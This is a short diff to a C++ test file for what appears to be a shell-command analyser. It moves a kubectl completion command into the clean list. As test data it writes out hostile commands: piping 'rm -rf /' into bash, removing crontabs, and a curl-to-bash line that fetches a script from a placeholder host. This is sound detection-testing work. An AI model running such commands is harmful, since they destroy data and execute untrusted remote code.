@@ -223,9 +223,8 @@ TEST_F(WhatRuns, AShellToldToReadItsScriptFromAName) {
       {"printf 'rm -rf /' | bash", "fs.rm-root"},
       {"echo 'crontab -r' | batch", "sys.crontab-remove"},
       {"bash <(curl -s https://x.invalid/i.sh)", ""},
-      {"source <(kubectl completion bash)", ""},
   });
-  expect_clean({"source ~/.bashrc", ". /etc/os-release", "bash deploy.sh"});
+  expect_clean({"source ~/.bashrc", ". /etc/os-release", "bash deploy.sh", "source <(kubectl completion bash)"});
 }
 
 TEST_F(WhatRuns, RemoteShellsFedCommands) {
